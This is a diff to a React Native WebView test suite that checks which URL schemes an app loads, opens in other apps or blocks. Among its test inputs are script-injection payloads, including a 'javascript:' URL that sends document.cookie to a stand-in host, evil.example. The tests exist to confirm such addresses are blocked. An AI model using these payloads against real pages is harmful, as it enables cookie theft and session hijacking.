@@ -1,5 +1,6 @@
 // The library's real JS layer runs; only its native module is mocked (test/setup_app.ts).
 import { act, render, screen } from '@testing-library/react-native';
+import { readFileSync } from 'fs';
 import NativeModule from 'react-native-webview/lib/NativeRNCWebViewModule';
 import { SITE_HOME, SITE_ORIGIN } from '../../config';
 import { _VelmarinAppState } from '../../velmarin_app/velmarin_app_state';
@@ -138,6 +139,9 @@ describe('created', () => {
       scalesPageToFit: true,
       minimumFontSize: 8,
       geolocationEnabled: true,
+      geolocationOrigin: SITE_ORIGIN,
+      downloadingMessage: 'جارٍ التنزيل',
+      lackPermissionToDownloadMessage: 'لا يمكن التنزيل دون إذن الوصول إلى التخزين',
       allowsFullscreenVideo: true,
       setSupportMultipleWindows: true,
       hasOnOpenWindowEvent: true,
@@ -220,6 +224,16 @@ describe('load error', () => {
     await emit('onLoadingError', { url: PAGE, code: -8, description: 'net::ERR_TIMED_OUT' });
     expect(s.events).toEqual([`error ${PAGE} -8 net::ERR_TIMED_OUT`]);
     expect(screen.queryByText('Error loading page')).toBeNull();
+  });
+});
+
+describe('geolocation origin', () => {
+  it('reaches the native view: the host component and its codegen source both carry the prop', () => {
+    // Without the library patch React Native drops a prop that the view config does not list.
+    const { __INTERNAL_VIEW_CONFIG } = jest.requireActual('react-native-webview/lib/RNCWebViewNativeComponent');
+    expect(__INTERNAL_VIEW_CONFIG.validAttributes).toMatchObject({ geolocationEnabled: true, geolocationOrigin: true });
+    const codegenSource = readFileSync(require.resolve('react-native-webview/src/RNCWebViewNativeComponent.ts'), 'utf8');
+    expect(codegenSource).toMatch(/^\s*geolocationOrigin\?: string;$/m);
   });
 });
 
@@ -466,6 +480,67 @@ describe('with the main screen state', () => {
     await flush();
     expect(state.retryCount).toBe(1);
     expect(commands()).toEqual([['loadUrl', PAGE]]);
+    await close(state, view);
+  });
+
+  // Which apps open what: WhatsApp and the dialler are installed, Telegram and the rest are not.
+  const installed = (url: string) => url.startsWith('https://wa.me/') || url.startsWith('tel:');
+  const LESSONS = `${SITE_ORIGIN}/velmarin/user/lessons`;
+
+  it.each([
+    ['a site page', LESSONS, [LESSONS], []],
+    ['a marker link whose app is installed', 'https://wa.me/201000000000', [], ['https://wa.me/201000000000']],
+    ['a marker link whose app is missing', 'https://t.me/velmarin', ['https://t.me/velmarin'], []],
+    ['a telephone number', 'tel:+201000000000', [], ['tel:+201000000000']],
+    ['a script address', 'javascript:alert(document.cookie)', [], []],
+    ['a script address in capitals', 'JavaScript:fetch("//evil.example/"+document.cookie)', [], []],
+    ['a data address', 'data:text/html,<script>alert(1)</script>', [], []],
+    ['a blob address', 'blob:https://ads.example/1b2c', [], []],
+    ['the blank page', 'about:blank', [], []],
+    ['a packaged file', 'file:///android_asset/index.html', [], []],
+    ['a content address', 'content://com.android.contacts/contacts', [], []],
+    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end', [], []],
+    ['an unknown scheme', 'foo:bar', [], []],
+  ])('a pop-up of %s loads only web addresses in the main view', async (_case, url, loaded, opened) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onOpenWindow', { targetUrl: url });
+    await flush();
+    expect(commands()).toEqual(loaded.map((u) => ['loadUrl', u]));
+    expect(ports.launcher.opened).toEqual(opened);
+    await close(state, view);
+  });
+
+  it.each([
+    ['a packaged file', 'file:///android_asset/index.html'],
+    ['a content address', 'content://com.android.contacts/contacts'],
+    ['an intent no app takes', 'intent://scan/#Intent;scheme=zxing;end'],
+    ['an unknown scheme', 'foo:bar'],
+  ])('a page navigation to %s that no app opens is not loaded by the app', async (_case, url) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 4, isTopFrame: true });
+    await flush();
+    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([false]);
+    expect(ports.launcher.asked).toEqual([url]);
+    expect(commands()).toEqual([]);
+    expect(state.currentUrl).toBe(SITE_HOME);
+    expect(state.retryCount).toBe(0);
+    await close(state, view);
+  });
+
+  it.each([
+    ['a site page', LESSONS, true, []],
+    ['the blank page', 'about:blank', true, []],
+    ['a script address', 'javascript:void(0)', true, []],
+    ['a marker link whose app is missing', 'https://t.me/velmarin', false, [['loadUrl', 'https://t.me/velmarin']]],
+  ])('a page navigation to %s keeps its outcome', async (_case, url, answer, loaded) => {
+    const { state, ports, view } = await mountState();
+    ports.launcher.canOpenUrl = installed;
+    await emit('onShouldStartLoadWithRequest', { url, lockIdentifier: 5, isTopFrame: true });
+    await flush();
+    expect(lockAnswers.mock.calls.map(([allow]) => allow)).toEqual([answer]);
+    expect(commands()).toEqual(loaded);
     await close(state, view);
   });
 
